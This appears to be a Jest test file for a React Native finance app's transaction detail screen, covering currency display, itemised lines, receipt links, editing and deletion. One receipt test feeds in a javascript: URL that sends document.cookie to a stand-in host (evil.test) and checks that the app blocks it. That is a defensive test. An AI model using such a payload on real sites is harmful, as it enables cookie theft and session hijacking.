import { NavigationContainer } from '@react-navigation/native';
import { createStackNavigator, type StackScreenProps } from '@react-navigation/stack';
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Linking, StyleSheet, Text, TouchableOpacity, type AlertButton } from 'react-native';

import type { RootStackParamList } from '../../navigation/types';
import { makeUser, makeWorkspace } from '../../test-support/factories';
import { heldReply } from '../../test-support/httpServer';
import { renderWithProviders } from '../../test-support/renderWithProviders';
import { setUpScreenTest } from '../../test-support/screenTest';

jest.mock('expo-constants', () => require('../../test-support/buildConfig').expoConstantsMock());

const TOKEN = 'tok-detail-4f2';
const GET = 'GET /api/transactions/tx-1';
const DELETE = 'DELETE /api/transactions/tx-1';

const { server, requestsTo, alerts, alertCalls, logs } = setUpScreenTest({ secrets: [TOKEN] });
let m: { screen: typeof import('./TransactionDetailScreen'); api: typeof import('../../services/api') };

beforeAll(() => {
  m = { screen: require('./TransactionDetailScreen'), api: require('../../services/api') };
});

beforeEach(async () => {
  server.on('GET /api/auth/me', {
    body: {
      user: makeUser(),
      workspaces: [makeWorkspace({ currencyCode: 'TZS', reportingCurrencyCode: 'TZS' })],
    },
  });
  await m.api.persistAuthToken(TOKEN);
});

const expense = {
  id: 'tx-1',
  type: 'expense',
  amount: 15,
  currencyCode: 'USD',
  reportingAmount: 37500,
  reportingCurrencyCode: 'TZS',
  description: 'Taxi to the airport',
  date: '2026-03-05T12:00:00.000Z',
  category: { id: 'c1', name: 'Transport' },
  sourceAccount: { id: 'a1', name: 'Wallet', type: 'cash' },
  destination: 'Airport Cabs',
  notes: 'Late flight',
};

type TestStack = RootStackParamList & { Transactions: undefined };
const Stack = createStackNavigator<TestStack>();

function Start({ navigation }: StackScreenProps<TestStack, 'Transactions'>) {
  return (
    <TouchableOpacity onPress={() => navigation.navigate('TransactionDetail', { transactionId: 'tx-1' })}>
      <Text>the list</Text>
    </TouchableOpacity>
  );
}

function EditStandIn({ navigation, route }: StackScreenProps<RootStackParamList, 'EditTransaction'>) {
  return (
    <TouchableOpacity onPress={() => navigation.goBack()}>
      <Text>editing {route.params.transactionId}</Text>
    </TouchableOpacity>
  );
}

async function open(transaction: object | null = expense) {
  if (transaction) server.on(GET, { body: { transaction } });
  // The detail's pencil lives in the navigator's header, so this stack shows headers.
  const view = await renderWithProviders(
    <NavigationContainer>
      <Stack.Navigator initialRouteName="Transactions">
        <Stack.Screen name="Transactions" component={Start} />
        <Stack.Screen name="TransactionDetail" component={m.screen.default} />
        <Stack.Screen name="EditTransaction" component={EditStandIn} />
      </Stack.Navigator>
    </NavigationContainer>,
  );
  await waitFor(() => expect(view.session().currentWorkspace?.id).toBe('ws-1'));
  fireEvent.press(screen.getByText('the list'));
}

const colorOf = (text: string) => StyleSheet.flatten(screen.getAllByText(text)[0].props.style).color;
const pressAlertButton = (callIndex: number, text: string) => {
  const button = (alerts.mock.calls[callIndex][2] as AlertButton[]).find((entry) => entry.text === text);
  act(() => button?.onPress?.());
};

describe('the overview', () => {
  it("reads the headline in the transaction's own currency and the Amount row in the reporting one", async () => {
    await open();
    await screen.findByText('-$15');
    expect(screen.getByText('-TZS 37,500 ($15)')).toBeTruthy();
    expect(screen.getAllByText('Taxi to the airport')).toHaveLength(2);
    expect(screen.getAllByText('Transport')).toHaveLength(2);
    expect(screen.getAllByText('March 5, 2026')).toHaveLength(2);
    expect(screen.getByText('Wallet (cash)')).toBeTruthy();
    // A plain text shows only where the account record is missing.
    expect(screen.getByText('Airport Cabs')).toBeTruthy();
    expect(screen.getByText('Destination')).toBeTruthy();
    expect(screen.queryByText('Destination Account')).toBeNull();
    expect(screen.getByText('Late flight')).toBeTruthy();
    // Not itemised: no tabs, no Itemized row.
    expect(screen.queryByText('Overview')).toBeNull();
    expect(screen.queryByText('Itemized')).toBeNull();
  });

  it.each([
    ['an expense', 'expense', '-TZS 2,500', '#b91c1c', 'Expense'],
    ['an income', 'INCOME', '+TZS 2,500', '#166534', 'Income'],
    ['a transfer', 'transfer', 'TZS 2,500', '#166534', 'Transfer'],
  ])('%s shows its sign, colour and label', async (_case, type, headline, color, label) => {
    await open({ id: 'tx-1', type, amount: '2500', currencyCode: 'TZS', description: 'Money' });
    await screen.findAllByText(headline);
    expect(screen.getAllByText(headline)).toHaveLength(2);
    expect(colorOf(headline)).toBe(color);
    expect(screen.getAllByText(label).length).toBeGreaterThan(0);
  });

  it("without a currency of its own uses the workspace's, two decimals in the headline and the row alike", async () => {
    await open({ id: 'tx-1', type: 'expense', amount: 1200.5, description: 'Lunch' });
    expect(await screen.findAllByText('-TZS 1,200.50')).toHaveLength(2);
  });

  it('shows "Transaction not found" without a delete bar when the answer has no transaction', async () => {
    server.on(GET, { body: {} });
    await open(null);
    await screen.findByText('Transaction not found');
    expect(screen.queryByText('Delete Transaction')).toBeNull();
  });

  it('alerts and goes back when the transaction cannot be loaded', async () => {
    server.on(GET, { status: 500, body: { error: 'boom' } });
    await open(null);
    await screen.findByText('the list');
    expect(alertCalls()).toEqual([['Error', 'Failed to load transaction details']]);
    expect(logs.some((line) => line.startsWith('Error loading transaction:'))).toBe(true);
  });
});

describe('an itemised transaction', () => {
  const itemised = {
    id: 'tx-1',
    type: 'expense',
    amount: '37.5',
    currencyCode: 'USD',
    description: 'Market',
    isItemized: true,
    items: [
      {
        id: 'i1',
        name: 'Tomatoes',
        amount: '37.50',
        quantity: '3',
        unitPrice: '12.5',
        unit: { id: 'u1', name: 'Kilogram', symbol: 'kg' },
        category: { id: 'c2', name: 'Food' },
        description: 'Ripe',
      },
      { id: 'i2', name: 'Bag', amount: 0, quantity: 0, unitPrice: null },
    ],
  };

  it("has an items tab with each line in the transaction's currency and the total", async () => {
    await open(itemised);
    await screen.findByText('Yes (2 items)');
    fireEvent.press(screen.getByText('Items (2)'));
    expect(screen.getByText('2 items')).toBeTruthy();
    expect(screen.getByText('$37.50')).toBeTruthy();
    expect(screen.getByText('3 Kilogram')).toBeTruthy();
    expect(screen.getByText('@ $12.50')).toBeTruthy();
    expect(screen.getByText('Food')).toBeTruthy();
    expect(screen.getByText('Ripe')).toBeTruthy();
    // The second line has neither a quantity nor a price line.
    expect(screen.getByText('Bag')).toBeTruthy();
    expect(screen.getAllByText(/^@ /)).toHaveLength(1);
    expect(screen.getByText('Total')).toBeTruthy();
    // The headline and the total.
    expect(screen.getAllByText('-$37.50')).toHaveLength(2);
    fireEvent.press(screen.getByText('Overview'));
    expect(screen.getByText('Transaction Details')).toBeTruthy();
  });

  it('marked itemised with no items shows no tabs', async () => {
    await open({ ...itemised, items: [] });
    await screen.findByText('Transaction Details');
    expect(screen.queryByText('Overview')).toBeNull();
    expect(screen.queryByText('Itemized')).toBeNull();
  });
});

describe('the receipt', () => {
  let openURL: jest.SpyInstance;
  beforeEach(() => {
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    openURL.mockClear();
  });

  it('an image shows a thumbnail from the API server and opens it', async () => {
    await open({ ...expense, receiptUrl: '/receipts/shop.png' });
    const thumbnail = await screen.findByTestId('receipt-thumbnail');
    expect(thumbnail.props.source).toEqual({ uri: `${server.url}/receipts/shop.png` });
    fireEvent.press(screen.getByLabelText('Receipt'));
    await waitFor(() => expect(openURL).toHaveBeenCalledWith(`${server.url}/receipts/shop.png`));
  });

  it.each([
    ['a PDF', 'http://localhost:4000/receipts/bill.pdf', 'Open PDF'],
    ['another file', '/receipts/scan.heic', 'Open document'],
  ])('%s opens from its link, on the API server', async (_case, receiptUrl, link) => {
    await open({ ...expense, receiptUrl });
    fireEvent.press(await screen.findByText(link));
    await waitFor(() => expect(openURL).toHaveBeenCalledTimes(1));
    expect(openURL.mock.calls[0][0]).toMatch(new RegExp(`^${server.url}/receipts/`));
  });

  it('a javascript: address opens nothing', async () => {
    await open({ ...expense, receiptUrl: 'javascript:fetch("//evil.test?"+document.cookie)' });
    fireEvent.press(await screen.findByText('Open document'));
    await waitFor(() => expect(logs).toContain('⚠️ Blocked untrusted receipt URL'));
    expect(openURL).not.toHaveBeenCalled();
  });
});

describe('editing and deleting', () => {
  it('the pencil opens the edit screen, and coming back shows the edited values', async () => {
    await open();
    await screen.findByText('-$15');
    server.on(GET, { body: { transaction: { ...expense, amount: 20, reportingAmount: 50000 } } });
    fireEvent.press(screen.getByLabelText('Edit'));
    fireEvent.press(await screen.findByText('editing tx-1'));
    await screen.findByText('-$20');
    expect(screen.getByText('-TZS 50,000 ($20)')).toBeTruthy();
  });

  it('asks first: cancel sends nothing; delete thanks and goes back on "OK"', async () => {
    server.on(DELETE, { body: { message: 'deleted' } });
    await open();
    fireEvent.press(await screen.findByLabelText('Delete Transaction'));
    expect(alertCalls()[0]).toEqual([
      'Delete Transaction',
      'Are you sure you want to delete this transaction? This action will reverse the balance changes in the affected accounts.',
    ]);
    pressAlertButton(0, 'Cancel');
    expect(requestsTo(DELETE)).toHaveLength(0);

    fireEvent.press(screen.getByLabelText('Delete Transaction'));
    pressAlertButton(1, 'Delete');
    await waitFor(() => expect(alertCalls()[2]).toEqual(['Success', 'Transaction deleted successfully']));
    expect(requestsTo(DELETE)).toHaveLength(1);
    pressAlertButton(2, 'OK');
    await screen.findByText('the list');
  });

  it('two quick confirmations send one request, while it runs and after it has deleted', async () => {
    const held = heldReply({ body: {} });
    server.on(DELETE, held.handler);
    await open();
    // Two presses open two confirmations, as a phone stacks them; a third waits behind.
    fireEvent.press(await screen.findByLabelText('Delete Transaction'));
    fireEvent.press(screen.getByLabelText('Delete Transaction'));
    fireEvent.press(screen.getByLabelText('Delete Transaction'));
    pressAlertButton(0, 'Delete');
    pressAlertButton(1, 'Delete');
    await waitFor(() => expect(requestsTo(DELETE)).toHaveLength(1));
    held.release();
    await waitFor(() => expect(alertCalls().at(-1)).toEqual(['Success', 'Transaction deleted successfully']));
    pressAlertButton(2, 'Delete');
    expect(screen.getByLabelText('Delete Transaction').props.accessibilityState.disabled).toBe(true);
    expect(requestsTo(DELETE)).toHaveLength(1);
  });

  it.each([
    ['the server text', { status: 403, body: { error: 'Only owners can delete' } }, 'Only owners can delete'],
    ['its own text without one', { status: 500, body: {} }, 'Failed to delete transaction'],
  ])('a failed delete shows %s and the button works again', async (_case, reply, shown) => {
    server.on(DELETE, reply);
    await open();
    fireEvent.press(await screen.findByLabelText('Delete Transaction'));
    pressAlertButton(0, 'Delete');
    await waitFor(() => expect(alertCalls()[1]).toEqual(['Error', shown]));
    expect(screen.getByLabelText('Delete Transaction').props.accessibilityState.disabled).toBe(false);
  });
});
